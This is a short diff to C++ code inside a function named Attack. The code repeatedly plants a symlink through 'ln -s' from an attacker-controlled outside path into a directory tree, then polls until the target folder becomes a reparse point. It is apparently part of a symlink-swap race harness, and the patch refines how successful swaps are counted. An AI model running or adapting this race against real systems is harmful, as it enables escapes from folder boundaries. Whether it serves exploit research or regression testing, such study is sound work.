@@ -94,10 +94,13 @@ DWORD WINAPI Attack(void* parameter)
             {
                 const std::string name = "Sub" + std::to_string(f);
                 StartShellInBackground("ln -s '" + attacker.unixOutside + "' '" + attacker.unixTree + "/" + name + "'");
-                for (int waited = 0; waited < 10000 && GetFileAttributesW(folder.c_str()) == INVALID_FILE_ATTRIBUTES;
+                DWORD seen = INVALID_FILE_ATTRIBUTES;
+                for (int waited = 0; waited < 10000 && (seen = GetFileAttributesW(folder.c_str())) == INVALID_FILE_ATTRIBUTES;
                      waited += 1)
                     Sleep(1);
-                ++attacker.swapped;
+                // A swap counts only once its link stands at the folder's place.
+                if (seen != INVALID_FILE_ATTRIBUTES && (seen & FILE_ATTRIBUTE_REPARSE_POINT))
+                    ++attacker.swapped;
                 done[f] = true;
             }
             else if (GetLastError() == ERROR_SHARING_VIOLATION)
